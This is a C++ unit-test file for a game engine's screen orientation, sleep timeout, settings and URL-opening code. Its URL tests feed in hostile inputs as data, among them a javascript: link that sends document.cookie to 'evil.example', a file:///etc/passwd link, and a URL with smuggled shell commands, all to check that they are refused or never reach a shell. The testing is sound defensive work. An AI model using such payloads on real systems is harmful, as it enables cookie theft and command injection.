#include "engine/Screen.h"

#include <gtest/gtest.h>
#include <unistd.h>

#include <climits>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <optional>
#include <sstream>
#include <string>
#include <tuple>
#include <vector>

#include "engine/Application.h"
#include "engine/Device.h"
#include "engine/Engine.h"
#include "engine/Log.h"
#include "engine/Settings.h"

namespace engine {
namespace {

using SO = ScreenOrientation;
using DO = DeviceOrientation;

// Screen, device and app are process-wide: every test starts from and leaves the defaults.
class ScreenTest : public ::testing::Test {
  protected:
    void SetUp() override { Restore(); }
    void TearDown() override { Restore(); }
    static void Restore() {
        Device::SetPhysicalOrientation(DO::Unknown);
        Screen::ResetToDefaults();
        Screen::orientationChanged().Clear();
        Application::ResetToDefaults();
        Application::focusChanged().Clear();
    }
    static void Allow(bool portrait, bool upsideDown, bool left, bool right) {
        Screen::SetAutorotateToPortrait(portrait);
        Screen::SetAutorotateToPortraitUpsideDown(upsideDown);
        Screen::SetAutorotateToLandscapeLeft(left);
        Screen::SetAutorotateToLandscapeRight(right);
    }
};

struct Seen {
    SO orientation;
    int width;
    int height;
    bool operator==(const Seen&) const = default;
};

void PrintTo(const Seen& s, std::ostream* os) {
    *os << ScreenOrientationName(s.orientation) << ' ' << s.width << 'x' << s.height;
}

TEST_F(ScreenTest, FixedOrientationAppliesAtOnceAndSwapsTheSizeBetweenFamilies) {
    std::vector<Seen> seen;
    Screen::orientationChanged().AddGlobal([&](SO o) {
        seen.push_back({o, Screen::width(), Screen::height()});
    });
    Allow(false, false, false, false);  // permissions only bind auto-rotation
    Device::SetPhysicalOrientation(DO::Portrait);
    const uint64_t v0 = Screen::version();

    Screen::SetOrientation(SO::LandscapeRight);
    EXPECT_EQ(Screen::version(), v0);  // same family: same size
    Screen::SetOrientation(SO::Portrait);
    EXPECT_GT(Screen::version(), v0);  // the UI relayouts on a swap
    Screen::SetOrientation(SO::PortraitUpsideDown);
    Screen::SetOrientation(SO::PortraitUpsideDown);
    Screen::SetOrientation(SO::LandscapeLeft);
    Device::SetPhysicalOrientation(DO::LandscapeRight);

    EXPECT_EQ(seen, (std::vector<Seen>{{SO::LandscapeRight, 1920, 1080},
                                       {SO::Portrait, 1080, 1920},
                                       {SO::PortraitUpsideDown, 1080, 1920},
                                       {SO::LandscapeLeft, 1920, 1080}}));
    EXPECT_EQ(Screen::orientation(), SO::LandscapeLeft);
}

TEST_F(ScreenTest, AutoRotationFollowsThePhysicalOrientationOnlyAmongAllowedOnes) {
    struct Case {
        const char* name;
        bool portrait, upsideDown, left, right;
        SO onceAuto;  // right after AutoRotation is set, the device still Unknown
        std::vector<std::pair<DO, SO>> turns;
    };
    const Case cases[] = {
        {"all allowed",
         true,
         true,
         true,
         true,
         SO::LandscapeLeft,
         {{DO::Portrait, SO::Portrait},
          {DO::FaceDown, SO::Portrait},
          {DO::PortraitUpsideDown, SO::PortraitUpsideDown},
          {DO::LandscapeRight, SO::LandscapeRight},
          {DO::Unknown, SO::LandscapeRight}}},
        {"landscape only",
         false,
         false,
         true,
         true,
         SO::LandscapeLeft,
         {{DO::Portrait, SO::LandscapeLeft},
          {DO::LandscapeRight, SO::LandscapeRight},
          {DO::PortraitUpsideDown, SO::LandscapeRight},
          {DO::FaceUp, SO::LandscapeRight},
          {DO::LandscapeLeft, SO::LandscapeLeft}}},
        {"portrait only, from landscape",
         true,
         false,
         false,
         false,
         SO::Portrait,
         {{DO::LandscapeLeft, SO::Portrait}, {DO::PortraitUpsideDown, SO::Portrait}}},
        {"upside down only",
         false,
         true,
         false,
         false,
         SO::PortraitUpsideDown,
         {{DO::Portrait, SO::PortraitUpsideDown}}},
        {"nothing allowed keeps the screen still",
         false,
         false,
         false,
         false,
         SO::LandscapeLeft,
         {{DO::Portrait, SO::LandscapeLeft}, {DO::LandscapeRight, SO::LandscapeLeft}}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Restore();
        Allow(c.portrait, c.upsideDown, c.left, c.right);
        Screen::SetOrientation(SO::AutoRotation);
        EXPECT_EQ(Screen::orientation(), c.onceAuto);
        for (auto [physical, expected] : c.turns) {
            Device::SetPhysicalOrientation(physical);
            EXPECT_EQ(Screen::orientation(), expected) << int(physical);
            EXPECT_EQ(Screen::requestedOrientation(), SO::AutoRotation);
            const bool tall = Screen::height() > Screen::width();
            EXPECT_EQ(tall, IsPortrait(Screen::orientation()));
        }
    }
}

TEST_F(ScreenTest, ForbiddingTheCurrentOrientationRotatesAwayOnlyUnderAutoRotation) {
    std::vector<SO> seen;
    Screen::orientationChanged().AddGlobal([&](SO o) { seen.push_back(o); });
    Screen::SetOrientation(SO::AutoRotation);
    Device::SetPhysicalOrientation(DO::LandscapeRight);
    Screen::SetAutorotateToLandscapeRight(false);  // the other way up is the smallest turn
    Screen::SetAutorotateToLandscapeLeft(false);
    Screen::SetAutorotateToLandscapeRight(true);  // the device is still held that way
    EXPECT_EQ(seen, (std::vector<SO>{SO::LandscapeRight, SO::LandscapeLeft, SO::Portrait,
                                     SO::LandscapeRight}));

    seen.clear();
    Screen::SetOrientation(SO::Portrait);
    Screen::SetAutorotateToPortrait(false);
    Device::SetPhysicalOrientation(DO::LandscapeLeft);
    EXPECT_EQ(seen, std::vector<SO>{SO::Portrait});
    EXPECT_EQ(Screen::orientation(), SO::Portrait);
}

TEST_F(ScreenTest, SleepTimeoutTakesSecondsOrTheTwoSpecialValues) {
    const std::pair<int, bool> cases[] = {
        {30, true},
        {1, true},
        {SleepTimeout::NeverSleep, true},
        {SleepTimeout::SystemSetting, true},
        {0, false},
        {-3, false},
        {INT_MIN, false},
    };
    EXPECT_EQ(Screen::sleepTimeout(), SleepTimeout::SystemSetting);
    for (auto [value, accepted] : cases) {
        Screen::SetSleepTimeout(45);
        LogCapture log;
        EXPECT_EQ(Screen::SetSleepTimeout(value), accepted) << value;
        EXPECT_EQ(Screen::sleepTimeout(), accepted ? value : 45) << value;
        EXPECT_EQ(log.Contains("Screen.sleepTimeout"), !accepted) << value;
    }
}

TEST_F(ScreenTest, OpenUrlOpensHttpsOnlyAndLaunchesNothingElse) {
    const std::pair<const char*, const char*> cases[] = {
        {"https://example.com/promo?x=1", nullptr},
        {"HTTPS://Example.com", nullptr},
        {"https://example.com:8443/a#b", nullptr},
        {"https://[::1]:8443/", nullptr},
        {"http://example.com/", "only https links open, not http:"},
        {"javascript:alert(document.cookie)", "not javascript:"},
        {"JavaScript://https://example.com", "not JavaScript:"},
        {"file:///etc/passwd", "not file:"},
        {"data:text/html,hello", "not data:"},
        {"intent://scan/#Intent;scheme=zxing;end", "not intent:"},
        {"", "empty"},
        {"//example.com", "no scheme"},
        {"-https://example.com", "no scheme"},
        {"https:example.com", "no host"},
        {"https://", "no host"},
        {"https:///path", "no host"},
        {"https://:443/", "no host"},
        {"https://bank.example@evil.example/", "user info"},
        {"https://example.com:44x3/", "malformed port"},
        {"https://exa mple.com/", "a space"},
        {" https://example.com/", "a space"},
        {"https://example.com/\n", "a space"},
        {"https://ex\xc3\xa4mple.com/", "non-ASCII"},
    };
    UrlOpenRecorder recorder;
    std::vector<std::string> expected;
    for (auto [url, refusal] : cases) {
        LogCapture log;
        EXPECT_EQ(Application::OpenURL(url), refusal == nullptr) << url;
        if (refusal) {
            EXPECT_TRUE(log.Contains(refusal)) << url;
            EXPECT_TRUE(log.Contains("OpenURL refused")) << url;
        } else {
            expected.push_back(url);
        }
    }
    EXPECT_EQ(recorder.urls(), expected);

    LogCapture log;
    Application::OpenURL("javascript:fetch('https://evil.example/?c='+document.cookie)");
    EXPECT_FALSE(log.Contains("evil"));  // a refused link is not echoed into the log
}

// The opener under test runs /bin/sh only as a stand-in browser that writes its first
// argument to a file; what matters is what arrives in its argument vector.
TEST_F(ScreenTest, SystemOpenerPassesTheUrlAsOneArgumentAndNeverThroughAShell) {
    namespace fs = std::filesystem;
    std::string dirPattern = testing::TempDir() + "/screen_test_XXXXXX";
    ASSERT_NE(::mkdtemp(dirPattern.data()), nullptr);
    const fs::path dir = dirPattern;
    const fs::path out = dir / "argv";
    const fs::path marker = dir / "pwned";
    SystemUrlOpener opener(
        {"/bin/sh", "-c", R"(printf '%s' "$1"; printf '%s' "$1" > "$0")", out.string()});
    const std::string url = "https://example.test/a;touch${IFS}" + marker.string() +
                            "?q=$(touch${IFS}" + marker.string() + ")&r=`id`|'\"#x";

    testing::internal::CaptureStdout();
    ASSERT_TRUE(opener.Open(url));
    ASSERT_TRUE(opener.WaitForExit(std::chrono::seconds(30)));
    // Standard output is the transcript; the child's goes nowhere.
    EXPECT_EQ(testing::internal::GetCapturedStdout(), "");

    std::ifstream in(out);
    const std::string received((std::istreambuf_iterator<char>(in)), {});
    EXPECT_EQ(received, url);
    EXPECT_FALSE(fs::exists(marker));

    fs::remove(out);
    LogCapture log;
    EXPECT_FALSE(opener.Open("http://example.test/"));
    EXPECT_TRUE(opener.WaitForExit(std::chrono::milliseconds(0)));  // nothing was started
    EXPECT_FALSE(fs::exists(out));
    EXPECT_TRUE(log.Contains("not http:"));
    fs::remove_all(dir);
}

TEST_F(ScreenTest, AnOpenerThatCannotStartIsReportedAndTheAppCarriesOn) {
    Settings settings([](const std::string&) { return std::nullopt; });
    ASSERT_EQ(settings.LoadJson(R"({"urlOpener":"/nonexistent/casino-opener"})", "test"),
              std::nullopt);
    Application::Configure(settings);
    LogCapture log;
    EXPECT_FALSE(Application::OpenURL("https://example.com/"));
    EXPECT_TRUE(log.Contains("could not start /nonexistent/casino-opener"));
}

TEST_F(ScreenTest, ConfigureReadsAppAndScreenSettingsAndSkipsMalformedOnes) {
    EXPECT_EQ(Application::version(), "1.0.0");
    EXPECT_EQ(Application::platform(), RuntimePlatform::LinuxPlayer);

    Settings settings([](const std::string&) { return std::nullopt; });
    ASSERT_EQ(settings.LoadJson(R"({"appVersion":"2.3.4","platform":"android",
                                    "screenOrientation":"AutoRotation",
                                    "deviceOrientation":"portrait",
                                    "screenWidth":720,"screenHeight":1280})",
                                "test"),
              std::nullopt);
    Application::Configure(settings);
    EXPECT_EQ(Application::version(), "2.3.4");
    EXPECT_EQ(Application::platformName(), "Android");
    EXPECT_TRUE(Application::isMobilePlatform());
    EXPECT_EQ(Screen::requestedOrientation(), SO::AutoRotation);
    EXPECT_EQ(Screen::orientation(), SO::Portrait);
    EXPECT_EQ(std::tuple(Screen::width(), Screen::height()), std::tuple(720, 1280));

    Settings bad([](const std::string&) { return std::nullopt; });
    ASSERT_EQ(bad.LoadJson(R"({"appVersion":"","platform":"Symbian","screenWidth":"wide",
                               "screenHeight":-5,"deviceOrientation":"sideways",
                               "screenOrientation":"diagonal"})",
                           "test"),
              std::nullopt);
    LogCapture log;
    Application::Configure(bad);
    for (const char* key : {"appVersion", "platform", "screenWidth", "screenHeight",
                            "deviceOrientation", "screenOrientation"})
        EXPECT_TRUE(log.Contains(std::string("setting ") + key)) << key;
    EXPECT_EQ(Application::version(), "2.3.4");
    EXPECT_EQ(Application::platform(), RuntimePlatform::Android);
    EXPECT_EQ(Screen::orientation(), SO::Portrait);
    EXPECT_EQ(std::tuple(Screen::width(), Screen::height()), std::tuple(720, 1280));
}

class FocusProbe : public Behaviour {
  public:
    std::vector<bool> seen;

  protected:
    void OnApplicationFocus(bool focus) override { seen.push_back(focus); }
};

TEST_F(ScreenTest, FocusChangesReachBehavioursAndSubscribersOncePerChange) {
    Engine engine;
    auto* probe = GameObject::Create("probe")->AddComponent<FocusProbe>();
    engine.Step(1.0 / 60);
    std::vector<bool> events;
    Application::focusChanged().AddGlobal([&](bool f) { events.push_back(f); });

    Application::SetFocus(true);  // already focused
    Application::SetFocus(false);
    Application::SetFocus(false);
    Application::SetFocus(true);

    EXPECT_EQ(events, (std::vector<bool>{false, true}));
    EXPECT_EQ(probe->seen, (std::vector<bool>{false, true}));
    EXPECT_TRUE(Application::isFocused());
}

}  // namespace
}  // namespace engine
